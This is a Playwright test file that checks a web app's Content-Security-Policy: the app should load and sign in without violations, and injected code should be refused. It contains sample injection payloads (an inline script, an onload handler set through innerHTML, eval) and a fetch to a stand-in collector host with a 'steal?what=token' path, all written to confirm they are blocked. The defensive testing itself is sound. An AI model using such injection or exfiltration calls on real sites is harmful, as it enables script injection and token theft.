// The built app under its Content-Security-Policy: it starts, signs in and draws home and the
// board with no violation reported, and code slipped into the page (an inline script, an inline
// handler, eval) is refused with a violation report. Screenshots of the start, home (light and
// dark) and the board go with the output.

import type { Page } from '@playwright/test';
import { expectAccessible } from './accessibility';
import { DEMO_EMAIL, demoPassword } from './backend/demo_account';
import { expect, test } from './fixtures';

type Violation = { readonly directive: string; readonly blocked: string; readonly sample: string };

declare global {
  interface Window {
    cspViolations?: Violation[];
    injectedRan?: boolean;
  }
}

/** Records every violation the page reports, from before the app's first script runs. */
async function recordViolations(page: Page): Promise<string[]> {
  await page.addInitScript(() => {
    window.cspViolations = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      window.cspViolations?.push({
        directive: event.effectiveDirective,
        blocked: event.blockedURI,
        sample: event.sample,
      });
    });
  });
  const consoleReports: string[] = [];
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) consoleReports.push(message.text());
  });
  return consoleReports;
}

const violations = (page: Page) => page.evaluate(() => window.cspViolations ?? []);

for (const width of [390, 1024]) {
  test(`the app starts, signs in and shows the board under its policy at ${width} px`, async ({
    page,
  }, info) => {
    await page.setViewportSize({ width, height: 844 });
    const failures: string[] = [];
    page.on('pageerror', (error) => failures.push(error.message));
    const consoleReports = await recordViolations(page);

    await page.goto('/');
    await expect(page.getByTestId('splash-screen')).toBeVisible();
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self';");
    await page.screenshot({ path: info.outputPath(`start-${width}.png`) });

    // Sign-in talks to the backend on the page's origin; home then draws the board and its cards.
    await page.goto('/login');
    await page.getByLabel('Email', { exact: true }).fill(DEMO_EMAIL);
    await page.getByLabel('Password', { exact: true }).fill(demoPassword());
    await page.getByRole('button', { name: 'Log in' }).click();
    await expect(page.getByTestId('home-shell')).toBeVisible();
    await expect(page.getByRole('heading', { name: 'Today', exact: true })).toBeVisible();
    await page.evaluate(() => window.zyrTestHooks?.setThemeMode('light'));
    await page.waitForTimeout(450); // let slides and fades come to rest
    await page.screenshot({ path: info.outputPath(`home-light-${width}.png`) });
    await page.evaluate(() => window.zyrTestHooks?.setThemeMode('dark'));
    await page.waitForTimeout(450);
    await page.screenshot({ path: info.outputPath(`home-dark-${width}.png`) });
    await expectAccessible(page, 'home');

    await page.evaluate(() => window.zyrTestHooks?.navigator.go('/home/loads'));
    await expect(page.getByTestId('board-list').getByRole('heading').first()).toBeVisible();
    await expect(page.getByTestId('board-skeleton')).toBeHidden();
    await page.screenshot({ path: info.outputPath(`board-${width}.png`) });
    await expectAccessible(page, 'the load board');

    expect(await violations(page)).toEqual([]);
    expect(consoleReports).toEqual([]);
    expect(failures).toEqual([]);
  });
}

test.describe('code slipped into the page is refused', () => {
  const attempts: readonly {
    name: string;
    directive: string;
    inject: () => void;
  }[] = [
    {
      name: 'an inline script element',
      directive: 'script-src-elem',
      inject: () => {
        const script = document.createElement('script');
        script.textContent = 'window.injectedRan = true;';
        document.head.append(script);
      },
    },
    {
      name: 'an inline event handler in injected markup',
      directive: 'script-src-attr',
      inject: () => {
        const holder = document.createElement('div');
        holder.innerHTML = '<img src="data:," onload="window.injectedRan = true">';
        document.body.append(holder);
      },
    },
    {
      // Code run from the test itself is exempt from the policy, so the eval comes from a script
      // of the app's own origin (allowed to load), as a compromised dependency would run it.
      name: 'eval in a script of the app',
      directive: 'script-src',
      inject: () => {
        const script = document.createElement('script');
        script.src = '/csp-probe.js';
        document.head.append(script);
      },
    },
  ];

  for (const attempt of attempts) {
    test(attempt.name, async ({ page }) => {
      await recordViolations(page);
      await page.route('**/csp-probe.js', (route) =>
        route.fulfill({
          contentType: 'text/javascript',
          body: "try { eval('window.injectedRan = true'); } catch { window.evalRefused = true; }",
        }),
      );
      await page.goto('/');
      await expect(page.getByTestId('splash-screen')).toBeVisible();

      await page.evaluate(`(${attempt.inject.toString()})()`);
      await expect.poll(() => violations(page)).toHaveLength(1);
      const [violation] = await violations(page);
      expect(violation?.directive).toBe(attempt.directive);
      expect(await page.evaluate(() => window.injectedRan)).toBeUndefined();
    });
  }
});

test('a fetch to an https host the policy does not name is refused', async ({ page }) => {
  await recordViolations(page);
  let reached = false;
  await page.route('https://collector.unlisted.example/**', (route) => {
    reached = true;
    return route.fulfill({ body: 'ok' });
  });
  await page.goto('/');
  await expect(page.getByTestId('splash-screen')).toBeVisible();
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toContain("form-action 'none'");
  expect(policy).not.toMatch(/connect-src[^;]*https:(\s|;|$)/);

  const outcome = await page.evaluate(() =>
    fetch('https://collector.unlisted.example/steal?what=token').then(
      () => 'sent',
      (error: Error) => error.name,
    ),
  );
  expect(outcome).toBe('TypeError');
  await expect.poll(() => violations(page)).toHaveLength(1);
  const [violation] = await violations(page);
  expect(violation).toMatchObject({ directive: 'connect-src' });
  expect(violation?.blocked).toContain('collector.unlisted.example');
  expect(reached).toBe(false);
});
